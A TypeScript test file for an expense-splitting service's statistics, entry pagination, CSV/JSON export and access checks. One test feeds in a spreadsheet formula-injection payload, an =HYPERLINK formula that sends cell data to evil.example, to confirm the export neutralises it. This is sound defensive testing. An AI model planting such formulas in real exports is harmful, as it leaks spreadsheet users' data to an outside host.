import { parse } from "csv-parse/sync";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import { seededCategories } from "../db/seeded_categories";
import { aGroup, anEntry, type GroupFixture } from "../test_support/fixtures";
import { backends, startTestApp, type TestApp, type TestUser } from "../test_support/test_app";

/** A small seeded generator, so a failing group can be made again. */
function seeded(seed: number) {
  // The state lives in the closure, so each draw depends on all draws before it, and adding or
  // moving a call changes everything after. With seed 11 the first state is 12,138,680,040 modulo
  // 2 ** 31, or 1,401,261,800, so `next(4)` gives 0. `below` must be at least 1.
  let state = seed;
  return (below: number) => {
    state = (state * 1_103_515_245 + 12_345) % 2_147_483_648;
    return state % below;
  };
}

interface SentEntry {
  name: string;
  total: number;
  payerId: number;
  categoryId: number;
  /**
   * One amount per member, in the order of `group.members`; `plainSums` and the expected CSV rows
   * rely on that position.
   */
  shares: number[];
}

/**
 * Double quotes have to be escaped in a CSV field, and the Persian comma must come through as
 * ordinary text, not as a separator.
 */
const NAMES = ["ناهار", 'شام "ویژه"', "بنزین، عوارض", "بلیت قطار", "کافه"];

describe.each(backends)("statistics and export on %s", (backend) => {
  let t: TestApp;
  beforeAll(async () => {
    t = await startTestApp(backend);
  });
  afterAll(() => t.close());

  const get = (user: TestUser, url: string) => t.as(user)({ method: "GET", url });

  /** Random entries on the group, each with shares that add up to its total. */
  async function someEntries(group: GroupFixture, next: (below: number) => number, count: number) {
    const sent: SentEntry[] = [];
    for (let i = 0; i < count; i++) {
      const payer = group.members[next(group.members.length)] as TestUser;
      // From 1 to 2,000,000: the added 1 rules out an entry with a total of zero.
      const total = 1 + next(2_000_000);
      const shares = group.members.map(() => 0);
      let left = total;
      // Each member but the last draws from 0 up to all that is left. With a total of 100, draws
      // of 30 and 70 leave nothing, so the third member can only draw 0 and the last gets 0 too.
      for (let m = 0; m < shares.length - 1; m++) {
        shares[m] = next(left + 1);
        left -= shares[m] as number;
      }
      // The remainder goes to the last member, which makes the shares add up to the total exactly,
      // without rounding.
      shares[shares.length - 1] = left;
      // Counts on the seeded category ids running from 1 without gaps.
      const categoryId = 1 + next(seededCategories.length);
      const name = NAMES[next(NAMES.length)] as string;
      const response = await anEntry(t, group, payer, total, shares, {
        categoryIdList: [categoryId],
        name,
      });
      // Checked for each entry, because the record is only worth comparing with if the service
      // accepted all of it.
      expect(response.statusCode, response.body).toBe(200);
      sent.push({ name, total, payerId: payer.id, categoryId, shares });
    }
    return sent;
  }

  // Works from the sent entries alone, so it shares no arithmetic with the service. Months are not
  // part of the result; the statistics test checks them by their sum.
  function plainSums(group: GroupFixture, sent: SentEntry[]) {
    const byCategory = new Map<number, { total: number; count: number }>();
    for (const entry of sent) {
      const known = byCategory.get(entry.categoryId) ?? { total: 0, count: 0 };
      byCategory.set(entry.categoryId, {
        total: known.total + entry.total,
        count: known.count + 1,
      });
    }
    // Categories are put in order of falling total, then rising id, since lists are compared
    // position by position and equal totals need a fixed order.
    return {
      total: sent.reduce((sum, e) => sum + e.total, 0),
      entryCount: sent.length,
      byCategory: [...byCategory.entries()]
        .map(([categoryId, sums]) => ({
          categoryId,
          name: seededCategories.find((c) => c.id === categoryId)?.name,
          ...sums,
        }))
        .sort((a, b) => b.total - a.total || a.categoryId - b.categoryId),
      byMember: group.members.map((member, index) => {
        const paid = sent.filter((e) => e.payerId === member.id).reduce((s, e) => s + e.total, 0);
        const share = sent.reduce((s, e) => s + (e.shares[index] ?? 0), 0);
        // A positive balance is still owed by the member and a negative one is owed to them: a
        // share of 3000 with 7000 paid gives -4000.
        return { accountId: member.id, name: member.userName, paid, share, balance: share - paid };
      }),
    };
  }

  /** A group of three periods: two settled and the open one. */
  async function aRandomGroup(seed: number) {
    const group = await aGroup(t, { members: 4, name: 'سفر "شمال"، ۱۴۰۴' });
    // One generator serves all three batches, so the seed alone settles every draw in the group.
    const next = seeded(seed);
    const periods: SentEntry[][] = [];
    const checkoutIds: number[] = [];
    // The checkout after each batch closes its period. Seven and five entries are settled and the
    // six sent after the loop stay open: 18 in all.
    for (const count of [7, 5]) {
      periods.push(await someEntries(group, next, count));
      const settled = await t.as(group.admin)({
        method: "POST",
        url: `/ChecKOut/CreateCheackOut?groupId=${group.groupId}`,
      });
      checkoutIds.push(settled.json().checkoutId);
    }
    periods.push(await someEntries(group, next, 6));
    return { group, periods, checkoutIds };
  }

  test.each([11, 2026])("each period's statistics are its plain sums (seed %i)", async (seed) => {
    const { group, periods, checkoutIds } = await aRandomGroup(seed);
    // An ordinary member asks, not the admin who settled the periods.
    const member = group.members[2] as TestUser;
    // In the same order as `periods`: the two checkouts, then no checkout for the open period, so
    // one index serves both lists.
    const urls = [
      ...checkoutIds.map((id) => `&CheckoutId=${id}`),
      "", // the open period
    ];
    for (const [index, query] of urls.entries()) {
      const response = await get(
        member,
        `/Group/GetGroupStatistics?GroupId=${group.groupId}${query}`,
      );
      expect(response.statusCode, response.body).toBe(200);
      const statistics = response.json();
      // `toMatchObject` lets the response hold further fields, such as `byMonth`, but compares the
      // lists by length and order.
      expect(statistics).toMatchObject(plainSums(group, periods[index] as SentEntry[]));
      expect(statistics.byMonth.reduce((s: number, m: { total: number }) => s + m.total, 0)).toBe(
        statistics.total,
      );
      for (const month of statistics.byMonth) {
        expect(month.year).toBeGreaterThan(1400);
        expect(month.month).toBeGreaterThanOrEqual(1);
        expect(month.month).toBeLessThanOrEqual(12);
      }
    }
    // The open period's shares are what the status screen shows.
    const status = await get(
      member,
      `/ChecKOut/GetChecKOutByGroupIdForGroupStatus?groupId=${group.groupId}`,
    );
    const open = (await get(member, `/Group/GetGroupStatistics?GroupId=${group.groupId}`)).json();
    expect(open.byMember.map((m: { share: number }) => m.share)).toEqual(
      status.json().map((s: { userShouldPay: number }) => s.userShouldPay),
    );
  });

  test("a settled period's entries come newest first, 50 a page, and only its own", async () => {
    const group = await aGroup(t, { members: 2 });
    const next = seeded(5);
    // This batch and the two entries sent at the end belong to other periods; they are there to
    // show up if the page took in more than its own checkout.
    await someEntries(group, next, 3);
    await t.as(group.admin)({
      method: "POST",
      url: `/ChecKOut/CreateCheackOut?groupId=${group.groupId}`,
    });
    // Three more than a page holds, so the second request has to return exactly the remaining
    // three.
    const sent = await someEntries(group, next, 53);
    const settled = await t.as(group.admin)({
      method: "POST",
      url: `/ChecKOut/CreateCheackOut?groupId=${group.groupId}`,
    });
    await someEntries(group, next, 2);
    const checkoutId = settled.json().checkoutId;
    const member = group.members[1] as TestUser;
    const first = await get(member, `/ChecKOut/GetCheckOutEntries?checkoutId=${checkoutId}`);
    expect(first.statusCode).toBe(200);
    expect(first.json()).toHaveLength(50);
    // The id of the oldest entry on the first page is the cursor for the next. If `Before`
    // included that entry, or skipped one, the joined totals would no longer match.
    const last = first.json().at(-1).id;
    const second = await get(
      member,
      `/ChecKOut/GetCheckOutEntries?checkoutId=${checkoutId}&Before=${last}`,
    );
    const all = [...first.json(), ...second.json()];
    expect(all.map((e: { total: number }) => e.total)).toEqual(sent.map((e) => e.total).reverse());
    expect(all.every((e: { isUsed: boolean }) => e.isUsed)).toBe(true);
  });

  test("the CSV parses back to one row per entry and member, names intact, summing to the total", async () => {
    const { group, periods } = await aRandomGroup(77);
    const response = await get(
      group.members[1] as TestUser,
      `/Group/ExportGroup?GroupId=${group.groupId}&Format=csv`,
    );
    expect(response.statusCode).toBe(200);
    expect(response.headers["content-type"]).toBe("text/csv; charset=utf-8");
    expect(response.headers["content-disposition"]).toMatch(
      /^attachment; filename="[\x20-\x7e]+\.csv"; filename\*=UTF-8''[\x21-\x7e]+\.csv$/,
    );
    expect(
      decodeURIComponent(
        (response.headers["content-disposition"] as string).split("''")[1] as string,
      ),
    ).toBe("سفر _شمال_، ۱۴۰۴.csv");
    expect(response.rawPayload.subarray(0, 3)).toEqual(Buffer.from([0xef, 0xbb, 0xbf]));
    const [header, ...rows] = parse(response.body, { bom: true }) as string[][];
    expect(header).toHaveLength(14);
    expect(header?.slice(12)).toEqual(["نوع", "یادداشت"]);
    const sent = periods.flat();
    expect(rows).toHaveLength(sent.length * group.members.length);
    const labels = ["تسویه 1", "تسویه 2", "باز"];
    const expected = periods.flatMap((period, p) =>
      period.flatMap((entry) =>
        group.members.map((member, m) => [
          labels[p],
          entry.name,
          seededCategories.find((c) => c.id === entry.categoryId)?.name,
          String(entry.total),
          group.members.find((u) => u.id === entry.payerId)?.userName,
          member.userName,
          String(entry.shares[m]),
          String(member.id === entry.payerId ? entry.total : 0),
          "expense",
          "",
        ]),
      ),
    );
    expect(
      rows.map((r) => [r[0], r[5], r[6], r[7], r[8], r[9], r[10], r[11], r[12], r[13]]),
    ).toEqual(expected);
    for (const row of rows) {
      expect(row[2]).toMatch(/^14\d\d\/\d{1,2}\/\d{1,2}$/);
      expect(row[3]).toMatch(/^\d\d:\d\d$/);
      expect(Number.isNaN(Date.parse(row[4] as string))).toBe(false);
    }
    const total = sent.reduce((s, e) => s + e.total, 0);
    expect(rows.reduce((s, r) => s + Number(r[11]), 0)).toBe(total);
    expect(rows.reduce((s, r) => s + Number(r[10]), 0)).toBe(total);
  });

  test("the JSON holds the group, members, settlements and entries with their shares", async () => {
    const { group, periods, checkoutIds } = await aRandomGroup(3);
    const response = await get(
      group.admin,
      `/Group/ExportGroup?GroupId=${group.groupId}&Format=json`,
    );
    expect(response.statusCode).toBe(200);
    const file = response.json();
    expect(file.group.name).toBe('سفر "شمال"، ۱۴۰۴');
    expect(file.members.map((m: { accountId: number }) => m.accountId)).toEqual(
      group.members.map((m) => m.id),
    );
    expect(file.settlements.map((s: { id: number }) => s.id)).toEqual(checkoutIds);
    const sent = periods.flat();
    expect(file.entries).toHaveLength(sent.length);
    expect(
      file.entries.map((e: { shares: { amount: number }[]; paid: { accountId: number }[] }) => [
        e.shares.map((s) => s.amount),
        e.paid.map((p) => p.accountId),
      ]),
    ).toEqual(sent.map((e) => [e.shares, [e.payerId]]));
    // The third period has no checkout id, so its entries must carry an explicit null.
    expect(file.entries.map((e: { settlementId: number | null }) => e.settlementId)).toEqual(
      periods.flatMap((period, p) => period.map(() => checkoutIds[p] ?? null)),
    );
  });

  test("members only, and bad input is refused with a 4xx", async () => {
    const group = await aGroup(t, { members: 2 });
    const other = await aGroup(t, { members: 1 });
    await anEntry(t, other, other.admin, 100, [100]);
    const settled = await t.as(other.admin)({
      method: "POST",
      url: `/ChecKOut/CreateCheackOut?groupId=${other.groupId}`,
    });
    // A real checkout of a group `member` is not in, so a 403 for it comes from membership and not
    // from a missing row; 999999999 stands for the missing one.
    const foreignCheckout = settled.json().checkoutId;
    const outsider = other.admin;
    const member = group.admin;
    // The same URL is tried by both callers: `member`, who is not in the checkout's group, gets
    // 403, while `outsider`, who is in it but not in the group named, gets 404.
    const cases: [TestUser, string, number][] = [
      [outsider, `/Group/GetGroupStatistics?GroupId=${group.groupId}`, 403],
      [outsider, `/Group/ExportGroup?GroupId=${group.groupId}&Format=csv`, 403],
      [member, `/ChecKOut/GetCheckOutEntries?checkoutId=${foreignCheckout}`, 403],
      [
        member,
        `/Group/GetGroupStatistics?GroupId=${group.groupId}&CheckoutId=${foreignCheckout}`,
        403,
      ],
      [
        outsider,
        `/Group/GetGroupStatistics?GroupId=${group.groupId}&CheckoutId=${foreignCheckout}`,
        404,
      ],
      [member, "/Group/GetGroupStatistics?GroupId=999999999", 404],
      [member, "/ChecKOut/GetCheckOutEntries?checkoutId=999999999", 404],
      [member, "/Group/ExportGroup?GroupId=999999999&Format=json", 404],
      [member, `/Group/ExportGroup?GroupId=${group.groupId}&Format=xml`, 400],
      [member, `/Group/ExportGroup?GroupId=${group.groupId}`, 400],
      [member, "/Group/GetGroupStatistics?GroupId=abc", 400],
      [member, `/Group/GetGroupStatistics?GroupId=${group.groupId}&CheckoutId=0`, 400],
      [member, `/ChecKOut/GetCheckOutEntries?checkoutId=${foreignCheckout}&Before=-1`, 400],
    ];
    for (const [caller, url, status] of cases) {
      const response = await get(caller, url);
      expect(response.statusCode, url).toBe(status);
      expect(response.json().message, url).toEqual(expect.any(String));
    }
    // Sent without a token, which must be answered with 401 and not with the 403 of a known
    // caller.
    expect(
      (await t.call({ method: "GET", url: `/Group/GetGroupStatistics?GroupId=${group.groupId}` }))
        .statusCode,
    ).toBe(401);
  });

  test("text cells that a spreadsheet would run as formulas are written as text; numbers stay numbers", async () => {
    const group = await aGroup(t, { members: 2 });
    const [a, b] = group.members as [TestUser, TestUser];
    const nick = '=HYPERLINK("http://evil.example/?"&A1,"click")';
    const renamed = await t.as(b)({
      method: "POST",
      url: "/Account/UpdateAccount(Name,Character)",
      payload: { nickName: nick, character: 1 },
    });
    expect(renamed.statusCode, renamed.body).toBe(200);
    // Titles with control characters are refused on the way in, so tabs never reach the file.
    const titles = ["=1+1", "+1+1", "-1+1", "@SUM(A1)", "ناهار -۲"];
    for (const name of titles) {
      expect((await anEntry(t, group, a, 1000, [400, 600], { name })).statusCode).toBe(200);
    }
    const csv = await get(a, `/Group/ExportGroup?GroupId=${group.groupId}&Format=csv`);
    const [, ...rows] = parse(csv.body, { bom: true }) as string[][];
    expect([...new Set(rows.map((row) => row[5]))]).toEqual([
      "'=1+1",
      "'+1+1",
      "'-1+1",
      "'@SUM(A1)",
      "ناهار -۲",
    ]);
    expect(new Set(rows.map((row) => row[9]))).toEqual(new Set([a.userName, `'${nick}`]));
    expect(rows.map((row) => [row[7], row[10]]).slice(0, 2)).toEqual([
      ["1000", "400"],
      ["1000", "600"],
    ]);
    const json = (await get(a, `/Group/ExportGroup?GroupId=${group.groupId}&Format=json`)).json();
    expect(json.entries.map((entry: { name: string }) => entry.name)).toEqual(titles);
    expect(json.members.map((member: { name: string }) => member.name)).toContain(nick);
  });

  // Two members pay 2000 and 7000 towards 9000, and each of the three owes 3000. That leaves
  // balances of 1000, -4000 and 3000, which add up to zero.
  test("with several payers, each member's paid is what they paid, in the statistics and the CSV", async () => {
    const group = await aGroup(t, { members: 3 });
    const [a, b, c] = group.members as [TestUser, TestUser, TestUser];
    const recorded = await t.as(a)({
      method: "POST",
      url: "/Entry/CreateEntry?CalMethod=1",
      payload: {
        name: "هتل، دو شب",
        total: 9000,
        createDate: "06 فروردین 1404",
        groupId: group.groupId,
        categoryIdList: [3],
        paymentList: group.members.map((m) => ({ accountId: m.id, payAmount: 3000, portion: 1 })),
        payerList: [
          { accountId: a.id, paidAmount: 2000 },
          { accountId: b.id, paidAmount: 7000 },
        ],
      },
    });
    expect(recorded.statusCode, recorded.body).toBe(200);
    const statistics = (await get(c, `/Group/GetGroupStatistics?GroupId=${group.groupId}`)).json();
    expect(
      statistics.byMember.map((m: { paid: number; balance: number }) => [m.paid, m.balance]),
    ).toEqual([
      [2000, 1000],
      [7000, -4000],
      [0, 3000],
    ]);
    const csv = await get(c, `/Group/ExportGroup?GroupId=${group.groupId}&Format=csv`);
    const [, ...rows] = parse(csv.body, { bom: true }) as string[][];
    // Both payers are named on every row of the entry, joined by a Persian comma, while the last
    // column shows what that row's own member paid: 2000, 7000 and 0.
    expect(rows.map((r) => [r[5], r[8], r[9], r[10], r[11]])).toEqual([
      ["هتل، دو شب", `${a.userName}، ${b.userName}`, a.userName, "3000", "2000"],
      ["هتل، دو شب", `${a.userName}، ${b.userName}`, b.userName, "3000", "7000"],
      ["هتل، دو شب", `${a.userName}، ${b.userName}`, c.userName, "3000", "0"],
    ]);
  });
});
